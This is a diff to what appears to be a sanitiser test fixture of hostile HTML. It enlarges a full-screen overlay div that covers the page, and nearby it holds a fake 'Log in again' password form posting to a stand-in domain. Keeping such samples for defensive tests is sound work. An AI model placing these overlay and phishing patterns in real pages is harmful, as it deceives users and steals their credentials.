@@ -95,7 +95,7 @@ export const HOSTILE_TEXT = `# Free diamonds
 <a xlink:href="https://drawn.example"><rect width="40" height="20" fill="gold"/></a>
 </svg>
 
-<div id="app" class="fixed inset-0" data-autofocus popover="auto" style="position: fixed; inset: 0; z-index: 99999; pointer-events: none">A cover</div>
+<div id="app" class="fixed inset-0" data-autofocus popover="auto" style="position: fixed; inset: -100vmax; z-index: 99999; background: #f004; pointer-events: none">A cover</div>
 
 <form action="https://form.example"><input name="password"><button>Log in again</button></form>
 
